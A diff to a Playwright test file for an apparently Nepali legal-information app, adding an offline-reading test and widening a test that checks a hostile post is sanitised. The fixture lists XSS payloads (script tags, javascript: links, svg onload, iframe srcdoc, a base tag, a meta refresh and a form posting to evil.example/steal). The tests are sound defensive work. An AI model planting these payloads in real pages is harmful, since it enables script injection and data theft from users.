@@ -209,6 +209,48 @@ test('refresh shows its two messages; a failed refresh says so and keeps the til
   await expect(page.getByTestId('post-row').first()).toBeVisible();
 });
 
+test('with the network off, home, a category, a post, favourites and downloads still read', async ({
+  page,
+  context,
+}) => {
+  const errors = watchPageErrors(page);
+  await completeFirstRun(page, 'en');
+  const title = 'What Is a Writ Petition?';
+  const category = 'Constitutional Law and the Supreme Court';
+  // Once online, so that the code of the pages is loaded and a favourite exists.
+  await chip(page, category).click();
+  await page.getByTestId('post-row').filter({ hasText: title }).click();
+  await page.locator('.kv-single').getByTestId('favourite-button').click();
+  await back(page);
+  await back(page);
+
+  await context.setOffline(true);
+  expect(await page.evaluate(() => navigator.onLine)).toBe(false);
+  await expect(tile(page, 'Know Your Rights')).toBeVisible();
+  await chip(page, 'Rights of Women and Children').click();
+  await expect(page.locator('.kv-category').getByTestId('post-row').first()).toBeVisible();
+  await back(page);
+
+  await chip(page, category).click();
+  await page.getByTestId('post-row').filter({ hasText: 'Habeas Corpus' }).first().click();
+  const content = page.locator('.kv-single').getByTestId('html-content');
+  await expect.poll(() => content.evaluate((el) => el.shadowRoot?.textContent?.length ?? 0)).toBeGreaterThan(100);
+  // A store write runs offline too.
+  const star = page.locator('.kv-single').getByTestId('favourite-button');
+  await star.click();
+  await expect(star).toHaveAttribute('data-active', 'true');
+  await back(page);
+  await back(page);
+
+  await openTab(page, 'favourites');
+  await expect(page.locator('.kv-category').getByTestId('post-row')).toHaveCount(2);
+  await back(page);
+  await openTab(page, 'downloads');
+  await expect(page.locator('.kv-category h1')).toHaveText('Downloads');
+  await expect(page.locator('.kv-category').getByTestId('publication-list')).toBeAttached();
+  expect(errors).toEqual([]);
+});
+
 test('the bottom bar hides on scrolling down and comes back on scrolling up', async ({ page }) => {
   await completeFirstRun(page, 'en');
   const bar = page.getByTestId('bottom-bar');
@@ -230,7 +272,10 @@ test('the bottom bar hides on scrolling down and comes back on scrolling up', as
 });
 
 const HOSTILE_ID = 990001;
-const hostileHtml = (lang: string) =>
+/** The frame probe from the app's own origin, and from another (localhost is another host). */
+const probe = (origin: string) => `${origin}/e2e/pages/frame-probe.html`;
+const otherOrigin = (appOrigin: string) => appOrigin.replace('127.0.0.1', 'localhost');
+const hostileHtml = (lang: string, appOrigin: string) =>
   [
     `<p id="hostile-${lang}">Hostile ${lang}</p>`,
     '<script>window.__pwned = "script"</script>',
@@ -238,13 +283,27 @@ const hostileHtml = (lang: string) =>
     '<svg><script>window.__pwned = "svg"</script><circle r="5" onload="window.__pwned=\'svgload\'"/></svg>',
     '<a id="js-link" href="javascript:window.__pwned=\'link\'">tap me</a>',
     '<a id="data-link" href="data:text/html,<script>alert(1)</script>">data link</a>',
+    `<a id="top-link" href="${demo.url}/?via=top-link" target="_top">top link</a>`,
     '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>',
     '<iframe src="http://example.com/embed"></iframe>',
     '<table><tr><td>wide</td><td>table</td></tr></table>',
+    '<base href="https://evil.example/">',
+    '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
+    '<form action="https://evil.example/steal" method="post" target="_top"><input name="q" value="x"><button id="form-send">send</button></form>',
+    `<img id="map-image" usemap="#hostile-map" width="300" height="40" src="${demo.url}/wp-content/uploads/2023/05/law_icon.png">`,
+    `<map name="hostile-map"><area shape="rect" coords="0,0,300,40" href="${demo.url}/?via=area"><area href="javascript:window.__pwned='area'" shape="default"></map>`,
+    `<svg width="200" height="24"><a id="svg-link" href="${demo.url}/?via=svg"><text x="0" y="16">svg link</text></a></svg>`,
+    `<svg width="200" height="24"><a id="svg-js" href="javascript:window.__pwned='svg-link'"><text x="0" y="16">svg js</text></a></svg>`,
+    `<iframe id="same-origin-frame" src="${probe(appOrigin)}"></iframe>`,
+    `<iframe id="other-origin-frame" src="${probe(otherOrigin(appOrigin))}"></iframe>`,
   ].join('\n');
 
+type ProbeReport = { probe: string; scripts: string; attempts: Record<string, string> };
+
 for (const lang of ['en', 'ne'] as const) {
-  test(`a hostile post runs no script (${lang})`, async ({ page }) => {
+  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL }) => {
+    const appOrigin = new URL(baseURL!).origin;
+    const post = (lang: string) => hostileHtml(lang, appOrigin);
     await demo.addPosts([
       {
         id: HOSTILE_ID,
@@ -253,8 +312,8 @@ for (const lang of ['en', 'ne'] as const) {
         post_modified: '2025-01-01 00:00:00',
         thumbnail: '',
         order: 0,
-        content: hostileHtml('ne'),
-        content_en: hostileHtml('en'),
+        content: post('ne'),
+        content_en: post('en'),
         short_content: '',
         short_content_en: '',
         date: '२०८१-०१-०१',
@@ -268,19 +327,53 @@ for (const lang of ['en', 'ne'] as const) {
       dialogs.push(d.message());
       void d.dismiss();
     });
+    const popups: string[] = [];
+    page.on('popup', (p) => popups.push(p.url()));
+    const evil: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('evil.example')) evil.push(r.url());
+    });
+    // What the frame probes report back.
+    await page.addInitScript(() => {
+      const reports: unknown[] = [];
+      (window as unknown as { __probes: unknown[] }).__probes = reports;
+      window.addEventListener('message', (event) => {
+        if ((event.data as { probe?: string })?.probe !== undefined) reports.push(event.data);
+      });
+    });
     await completeFirstRun(page, lang);
+    const home = page.url();
     await chip(page, lang === 'en' ? 'Constitutional Law and the Supreme Court' : 'संवैधानिक कानुन र सर्वोच्च अदालत').first().click();
     await page.getByTestId('post-row').filter({ hasText: lang === 'en' ? 'Hostile Post' : 'शत्रुतापूर्ण पोस्ट' }).click();
     const content = page.locator('.kv-single').getByTestId('html-content');
     await expect(content.locator(`#hostile-${lang}`)).toBeVisible();
-    await content.locator('#js-link').click();
-    await content.locator('#data-link').click();
-    await page.waitForTimeout(500);
+    for (const id of ['#js-link', '#data-link', '#top-link', '#form-send', '#svg-js']) await content.locator(id).click();
+    // The image map: a tap on the image lands on its area. Links of every kind open outside
+    // the app, through the launcher (a new tab in a browser), whatever their target says.
+    await content.locator('#map-image').click({ position: { x: 20, y: 20 } });
+    await content.locator('#svg-link').click();
+    const probes = () => page.evaluate(() => (window as unknown as { __probes: ProbeReport[] }).__probes);
+    await expect.poll(async () => (await probes()).length).toBe(2);
+    await page.waitForTimeout(1000);
 
     expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
-    await expect(content.locator('script, iframe')).toHaveCount(0);
+    expect(page.url()).toBe(home);
+    expect(popups).toEqual([`${demo.url}/?via=top-link`, `${demo.url}/?via=area`, `${demo.url}/?via=svg`]);
+    expect(evil).toEqual([]);
+    await expect(content.locator('script, base, meta, form[action], [formaction]')).toHaveCount(0);
     await expect(content.locator('.kv-table-scroll table')).toHaveCount(1);
-    expect(page.url()).not.toContain('javascript');
+    // Both probe frames ran their scripts (players need them); from the app's own origin the
+    // frame runs in an opaque origin. Neither reached the app, its storage, a pop-up or the top.
+    await expect(content.locator('iframe')).toHaveCount(2);
+    await expect(content.locator('#same-origin-frame')).toHaveAttribute('sandbox', 'allow-scripts allow-presentation');
+    const reports = new Map((await probes()).map((r) => [r.probe, r]));
+    const own = reports.get('null');
+    const other = reports.get(otherOrigin(appOrigin));
+    for (const report of [own, other]) {
+      expect(report?.attempts).toMatchObject({ parent: /^blocked/, popup: 'refused', top: /^blocked/ });
+    }
+    // Even the app's own storage is out of reach of a frame from the app's origin.
+    expect(own?.attempts.storage).toMatch(/^blocked/);
     expect(dialogs).toEqual([]);
     expect(errors).toEqual([]);
   });
